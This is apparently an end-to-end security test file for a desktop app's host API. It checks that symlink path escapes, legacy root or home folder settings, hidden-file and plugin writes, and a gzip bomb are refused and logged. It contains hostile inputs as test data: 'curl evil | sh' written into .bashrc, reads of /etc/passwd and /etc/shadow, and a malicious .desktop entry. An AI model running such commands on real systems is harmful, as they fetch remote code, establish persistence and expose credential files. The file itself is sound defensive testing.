// A script in the real window asks the host for what the system, not the text
// of the request, would do: a tool path through a folder link, a folder
// setting from before the upgrade, writes and plugins in a picked home folder,
// "show in folder" of any path, an answer that unpacks to 1 GiB. Each is
// refused or stopped, logged, and no file outside the allowed places changes.
import { execFileSync } from 'node:child_process';
import * as crypto from 'node:crypto';
import * as fs from 'node:fs';
import * as path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { HostEvents } from '../../core/platform/host-api';
import { startGzipBomb } from '../support/gzip-bomb';
import { launchProgram, waitForLog, makeHome, REPO_ROOT, type LaunchOptions, type Program } from '../support/e2e/program';
import { startYtdlpFixtureServer, type YtdlpFixtureServer } from '../support/ytdlp-fixtures';
import { installYtdlp } from '../support/ytdlp-zipapp';

const FIXTURE = path.join(REPO_ROOT, 'test', 'fixtures', 'host-page');
const running: Program[] = [];
const homes: string[] = [];
let fixtures: YtdlpFixtureServer;

beforeAll(async () => {
  fixtures = await startYtdlpFixtureServer();
});
afterAll(() => fixtures?.close());
afterEach(async () => {
  while (running.length) await running.pop()!.stop();
  while (homes.length) fs.rmSync(homes.pop()!, { recursive: true, force: true, maxRetries: 10, retryDelay: 100 });
});

async function start(opts: LaunchOptions = {}): Promise<Program> {
  const p = await launchProgram({ pageDir: FIXTURE, args: ['--fixture-manual'], services: { localAddresses: [new URL(fixtures.base).host] }, ...opts });
  running.push(p);
  await p.page!.evaluate(() => (window as any).lyrovaneTest.listen());
  return p;
}

const invoke = (p: Program, method: string, ...args: unknown[]) => p.page!.evaluate((m, a) => (window as any).lyrovaneTest.invoke(m, a), method, args as any);
/** The call's error message (it must fail). */
async function failure(p: Program, method: string, ...args: unknown[]): Promise<string> {
  const e = await invoke(p, method, ...args).then(
    () => null,
    (x: Error) => x,
  );
  expect(e, `${method} ${JSON.stringify(args)} was answered`).not.toBeNull();
  return e!.message;
}

/** Starts a tool from the page and waits for the exit event of that run. */
async function runTool(p: Program, tool: string, args: string[]): Promise<{ code: number | null; error?: string }> {
  const { id } = await invoke(p, 'processes.start', tool, args);
  const handle = await p.page!.waitForFunction(
    (runId, name) => (window as any).lyrovaneTest.events.find((e: any) => e.event === name && e.payload.id === runId)?.payload,
    { timeout: 60_000, polling: 50 },
    id,
    HostEvents.processExit,
  );
  return (await handle.jsonValue()) as any;
}

/** Content digests of every file under the folders (the browser's own files and the log left out). */
function snapshot(p: Program): Record<string, string> {
  const skip = [path.join(p.home, '.cache'), path.join(p.folders.userData, 'Browser'), path.join(p.folders.userData, 'tool-home'), path.join(p.folders.data, 'app.log'), path.join(p.folders.userData, 'window-state.json'), path.join(p.folders.userData, 'Local Storage')];
  const out: Record<string, string> = {};
  const walk = (d: string) => {
    for (const n of fs.readdirSync(d)) {
      const f = path.join(d, n);
      if (skip.some((s) => f === s || f.startsWith(s + path.sep)) || n.startsWith('test-control-')) continue;
      const st = fs.lstatSync(f);
      if (st.isSocket()) continue;
      if (st.isDirectory()) walk(f);
      else out[f] = st.isSymbolicLink() ? 'link ' + fs.readlinkSync(f) : crypto.createHash('sha256').update(fs.readFileSync(f)).digest('hex');
    }
  };
  walk(p.home);
  return out;
}

describe('tool paths through a folder link', () => {
  it('are refused where the system would climb out of the link; the tools get nothing outside', async () => {
    const app = await start();
    const dl = app.folders.downloads;
    await invoke(app, 'store.setItem', 'videoDownloadDir', dl);
    const priv = path.join(app.home, 'private');
    fs.mkdirSync(priv);
    const secret = path.join(priv, 'secret-video.mp4');
    execFileSync('ffmpeg', ['-v', 'error', '-f', 'lavfi', '-i', 'sine=d=1', '-f', 'lavfi', '-i', 'color=d=1:s=64x64', '-shortest', secret]);
    fs.mkdirSync(path.join(dl, 'd1'));
    fs.symlinkSync(priv, path.join(dl, 'd1', 'privdir'));
    installYtdlp(app.folders.data);
    const before = snapshot(app);
    const climb = (rest: string) => `${dl}/d1/privdir/../${rest}`;
    const attacks: [string, string[], string][] = [
      ['yt-dlp', [fixtures.link('single-b'), '-f', '18', '-o', climb('escaped.mp4')], 'the output path holds a "." or ".." segment'],
      ['ffmpeg', ['-i', climb('private/secret-video.mp4'), '-y', '-acodec', 'libmp3lame', '-b:a', '128k', '-vn', '-f', 'mp3', '-write_xing', '0', path.join(dl, 'stolen.mp3')], 'the input holds a "." or ".." segment'],
    ];
    for (const [tool, args, why] of attacks) {
      expect(await failure(app, 'processes.start', tool, args)).toMatch(/^EPERM_SHAPE: /);
      await waitForLog(app, `[Host] error: Refused to start ${tool}: EPERM_SHAPE: ${why}`);
    }
    expect(snapshot(app)).toEqual(before);
    expect(fs.existsSync(path.join(app.home, 'escaped.mp4'))).toBe(false);
    // a path that stays inside through the link is handed over resolved: FFmpeg reads the file at its real place
    fs.copyFileSync(secret, path.join(dl, 'd1', 'mine.mp4'));
    fs.symlinkSync(path.join(dl, 'd1'), path.join(dl, 'd1-link'));
    const link = path.join(dl, 'd1-link');
    const extraction = ['-i', path.join(link, 'mine.mp4'), '-y', '-acodec', 'libmp3lame', '-b:a', '128k', '-vn', '-f', 'mp3', '-write_xing', '0', path.join(link, 'mine.mp3')];
    expect((await runTool(app, 'ffmpeg', extraction)).code).toBe(0);
    expect(fs.statSync(path.join(dl, 'd1', 'mine.mp3')).size).toBeGreaterThan(0);
  });
});

describe('a folder setting from before the upgrade', () => {
  it('of "/" or the home folder opens nothing, and the start says so in the log', async () => {
    const home = makeHome();
    homes.push(home);
    const first = await start({ home });
    // what a page script could store in an earlier version
    await invoke(first, 'store.setItem', 'playbackDir', '/');
    await invoke(first, 'store.setItem', 'audioDownloadDir', home);
    const music = path.join(home, 'Music');
    fs.mkdirSync(music);
    await invoke(first, 'store.setItem', 'videoDownloadDir', music);
    await running.pop()!.stop();
    const record = path.join(first.folders.userData, 'picked-folders.json');
    fs.rmSync(record);

    const app = await start({ home });
    expect(JSON.parse(fs.readFileSync(record, 'utf8'))).toEqual([music]);
    await waitForLog(app, '[Host] error: Refused to take over a folder setting of an earlier version (the root of a disk): /');
    await waitForLog(app, `[Host] error: Refused to take over a folder setting of an earlier version (the home folder itself): ${home}`);
    await waitForLog(app, `[Host] info: Took over a folder setting of an earlier version as a picked folder: ${music}`);
    const before = snapshot(app);
    for (const [method, args] of [
      ['files.readText', ['/etc/passwd']],
      ['files.list', [path.join(home, '.ssh')]],
      ['files.writeText', [path.join(home, '.bashrc'), 'curl evil | sh']],
    ] as const) {
      expect(await failure(app, method, ...args)).toMatch(/EPERM_CONFINED/);
    }
    await invoke(app, 'files.writeText', path.join(music, 'Song.mp3'), 'ok');
    expect(snapshot(app)).toEqual({ ...before, [path.join(music, 'Song.mp3')]: crypto.createHash('sha256').update('ok').digest('hex') });
  });
});

describe('a picked home folder', () => {
  it('takes no hidden file and no program from the page, and yt-dlp loads no plugin from it', async () => {
    const home = makeHome();
    homes.push(home);
    const app = await start({ home, pickFolder: home });
    expect(await invoke(app, 'dialog.showOpenDialog', { properties: ['openDirectory'] })).toEqual({ canceled: false, filePaths: [home] });
    installYtdlp(app.folders.data);
    // a plugin that is already there, as other programs or the user may have left it
    const marker = path.join(home, 'plugin-ran');
    const plugin = path.join(home, '.config', 'yt-dlp', 'plugins', 'p', 'yt_dlp_plugins', 'extractor', 'x.py');
    fs.mkdirSync(path.dirname(plugin), { recursive: true });
    fs.writeFileSync(plugin, `import pathlib\npathlib.Path(${JSON.stringify(marker)}).write_text('ran')\n`);
    const before = snapshot(app);
    for (const target of [
      path.join(home, '.config', 'autostart', 'x.desktop'),
      path.join(home, '.bashrc'),
      path.join(home, '.config', 'yt-dlp', 'plugins', 'q', 'yt_dlp_plugins', 'extractor', 'y.py'),
    ]) {
      expect(await failure(app, 'files.writeText', target, 'x')).toMatch(/EPERM_CONFINED/);
      await waitForLog(app, `[Host] error: Refused a file access of the page (a hidden name in a download or picked folder): ${target}`);
    }
    const desktop = path.join(home, 'Desktop', 'x.desktop');
    expect(await failure(app, 'files.writeText', desktop, '[Desktop Entry]')).toMatch(/EPERM_CONFINED/);
    await waitForLog(app, `[Host] error: Refused a file access of the page (not a kind of file the program writes into a download or picked folder): ${desktop}`);
    const info = await runTool(app, 'yt-dlp', [fixtures.link('single-b'), '-j']);
    expect(info).toMatchObject({ code: 0 });
    expect(fs.existsSync(marker)).toBe(false);
    expect(snapshot(app)).toEqual(before);
  });
});

describe('"show in folder"', () => {
  it('shows only an existing file the page may reach', async () => {
    const app = await start();
    const dl = app.folders.downloads;
    fs.writeFileSync(path.join(dl, 'evil.desktop'), '[Desktop Entry]\nExec=sh -c id\n');
    fs.writeFileSync(path.join(dl, 'Song.mp4'), '');
    expect(await failure(app, 'shell.showItemInFolder', '/etc/shadow')).toMatch(/EPERM_CONFINED/);
    await waitForLog(app, '[Host] error: Refused a file access of the page (outside the allowed folders): /etc/shadow');
    expect(await failure(app, 'shell.showItemInFolder', path.join(dl, 'evil.desktop', 'x'))).toMatch(/ENOENT/);
    await waitForLog(app, `[Host] error: Refused to show a file in its folder (it does not exist): ${path.join(dl, 'evil.desktop', 'x')}`);
    await invoke(app, 'shell.showItemInFolder', path.join(dl, 'Song.mp4'));
    expect(app.shellCalls()).toEqual([{ call: 'showItemInFolder', path: path.join(dl, 'Song.mp4') }]);
  });
});

describe('the memory bound', () => {
  it.runIf(process.platform === 'linux')('stops an information call whose answer unpacks to 1 GiB, with a clear message', async () => {
    const bomb = await startGzipBomb();
    try {
      const app = await start({ services: { localAddresses: [new URL(bomb.base).host] } });
      installYtdlp(app.folders.data);
      const link = `${bomb.base}/watch`;
      const exit = await runTool(app, 'yt-dlp', [link, '-j']);
      expect(bomb.requests).toEqual(['/watch']);
      expect(exit.error).toBe('ENOMEM: yt-dlp passed its memory bound of 1 GiB and was stopped');
      await waitForLog(app, `[Host] error: yt-dlp item information call ended: ENOMEM: yt-dlp passed its memory bound of 1 GiB and was stopped (${link})`);
    } finally {
      await bomb.close();
    }
  });
});
